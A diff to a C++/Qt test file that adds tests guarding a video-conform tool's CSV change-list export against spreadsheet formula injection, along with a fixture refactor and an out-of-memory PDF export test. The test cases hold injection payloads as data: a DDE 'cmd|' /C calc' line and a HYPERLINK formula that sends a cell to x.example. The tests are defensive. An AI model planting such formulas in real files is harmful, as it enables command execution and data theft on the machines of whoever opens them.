@@ -178,6 +178,79 @@ TEST(ChangeListCsv, QuotesOnlyTheFieldsThatNeedIt)
     }
 }
 
+TEST(ChangeListCsv, TextThatASpreadsheetWouldRunIsGuarded)
+{
+    const struct {
+        QString text;
+        CsvValue value;
+        QString written;
+    } cases[] = {
+        {u"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")"_s, CsvValue::text,
+         u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""_s},
+        {u"=1+1"_s, CsvValue::text, u"'=1+1"_s},
+        {u"+SH010_v002"_s, CsvValue::text, u"'+SH010_v002"_s},
+        {u"-2+3+cmd|' /C calc'!A0"_s, CsvValue::text, u"'-2+3+cmd|' /C calc'!A0"_s},
+        {u"@SUM(A1:A9)"_s, CsvValue::text, u"'@SUM(A1:A9)"_s},
+        {u"\t=1+1"_s, CsvValue::text, u"'\t=1+1"_s},
+        {u"\r=1+1"_s, CsvValue::text, u"\"'\r=1+1\""_s},
+        {u"-5"_s, CsvValue::text, u"'-5"_s}, // a name that looks like a number is still a name
+        // Only the first character counts; a leading space or apostrophe
+        // already makes a spreadsheet read text.
+        {u"SH010=v2"_s, CsvValue::text, u"SH010=v2"_s},
+        {u" =1+1"_s, CsvValue::text, u" =1+1"_s},
+        {u"'=1+1"_s, CsvValue::text, u"'=1+1"_s},
+        {u"\n=1+1"_s, CsvValue::text, u"\"\n=1+1\""_s},
+        {QString(), CsvValue::text, QString()},
+        // Numbers Kestrin writes stay numbers.
+        {u"-12"_s, CsvValue::number, u"-12"_s},
+        {u"+3"_s, CsvValue::number, u"+3"_s},
+        {u"42"_s, CsvValue::number, u"42"_s},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.text.toStdString());
+        EXPECT_EQ(csv_field(c.text, c.value), c.written);
+    }
+}
+
+TEST(ChangeListCsv, NamesReelsAndPassedOverLinesFromOutsideReadBackGuarded)
+{
+    ChangeList list;
+    ChangeListRow row = row_named(u"=HYPERLINK(\"http://x.example\",\"SH010\")"_s, ChangeOutcome::updated, true);
+    row.reel = u"@R1"_s;
+    row.reel_written = u"+T1"_s;
+    row.clip_name_written = u"-SH010_v002"_s;
+    list.rows.push_back(row);
+    // A passed-over line: its first field stands in the event column.
+    ChangeListRow passed;
+    passed.outcome = ChangeOutcome::passed_over;
+    passed.written = true;
+    passed.event = u"-1+1"_s;
+    passed.line = u"\t=cmd|' /C calc'!A0"_s;
+    list.rows.push_back(passed);
+    list.totals.events = 1;
+    list.totals.updated = 1;
+    list.totals.written = 1;
+    list.totals.passed_over = 1;
+    list.totals.passed_over_listed = 1;
+
+    const std::vector<Record> records = read_csv(render_change_list_csv(list));
+    ASSERT_EQ(records.size(), 1 + list.rows.size() + 1 + total_lines(list).size());
+    for (std::size_t r = 0; r < list.rows.size(); ++r) {
+        SCOPED_TRACE(r);
+        const std::vector<QString> cells = change_list_cells(list.rows[r]);
+        for (std::size_t c = 0; c < cells.size(); ++c) {
+            const bool runs = !cells[c].isEmpty() && QStringView(u"=+-@\t\r").contains(cells[c].front());
+            EXPECT_EQ(records[1 + r][c], runs ? u'\'' + cells[c] : cells[c]) << "column " << c;
+        }
+    }
+    EXPECT_EQ(records[1][5], u"'=HYPERLINK(\"http://x.example\",\"SH010\")"_s);
+    EXPECT_EQ(records[2][0], u"'-1+1"_s);
+    EXPECT_EQ(records[2][5], u"'\t=cmd|' /C calc'!A0"_s);
+    // The counts are numbers as written.
+    for (std::size_t t = 0; t < total_lines(list).size(); ++t)
+        EXPECT_EQ(records[2 + list.rows.size() + t][1], QString::number(total_lines(list)[t].count));
+}
+
 TEST(ChangeList, TheFormatIsToldByTheExtension)
 {
     const struct {
@@ -295,20 +368,33 @@ TEST(ChangeList, TheOutcomeInWords)
     }
 }
 
-TEST(ChangeListExport, WritesWithTheRulesOfTheEdlExport)
-{
+namespace {
+
+/// The small cut and its bin in a folder of their own, as a conform request.
+class ChangeListExport : public ::testing::Test {
+protected:
+    void SetUp() override
+    {
+        ASSERT_TRUE(folder.isValid());
+        for (const auto& [path, text] : {std::pair{edl, CUT}, std::pair{bin, BIN}}) {
+            QFile file(path);
+            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+            file.write(text.toUtf8());
+        }
+        request.edl_file = edl;
+        request.bin_file = bin;
+    }
+
     QTemporaryDir folder;
-    ASSERT_TRUE(folder.isValid());
     const QString edl = folder.filePath(u"cut.edl"_s);
     const QString bin = folder.filePath(u"bin.txt"_s);
-    for (const auto& [path, text] : {std::pair{edl, CUT}, std::pair{bin, BIN}}) {
-        QFile file(path);
-        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
-        file.write(text.toUtf8());
-    }
     ConformRequest request;
-    request.edl_file = edl;
-    request.bin_file = bin;
+};
+
+} // namespace
+
+TEST_F(ChangeListExport, WritesWithTheRulesOfTheEdlExport)
+{
     const PreparedConform prepared = prepare_conform(request);
     const ExportInputs inputs = request_inputs(request, prepared);
     const ChangeList list = make_change_list(prepared.document, prepared.tables, request.options);
@@ -344,4 +430,21 @@ TEST(ChangeListExport, WritesWithTheRulesOfTheEdlExport)
     QFile input(edl);
     ASSERT_TRUE(input.open(QIODevice::ReadOnly));
     EXPECT_EQ(input.readAll(), CUT.toUtf8());
+}
+
+TEST_F(ChangeListExport, APrinterThatRunsOutOfMemoryEndsInTheExportsErrorAndWritesNothing)
+{
+    const PreparedConform prepared = prepare_conform(request);
+    RequestAnswers answers(request);
+    const QString out = folder.filePath(u"changes.pdf"_s);
+    try {
+        export_change_list(request_inputs(request, prepared), answers, out, ChangeListFormat::pdf,
+                           [](const ChangeList&) -> QByteArray { throw std::bad_alloc(); });
+        ADD_FAILURE() << "no failure";
+    } catch (const ConformError& error) {
+        EXPECT_EQ(error.message(), u"Error writing the change list: Out of memory while printing \"%1\""_s.arg(out));
+        EXPECT_EQ(error.stage(), ConformError::Stage::writing);
+    }
+    EXPECT_EQ(QDir(folder.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+              (QStringList{u"bin.txt"_s, u"cut.edl"_s}));
 }
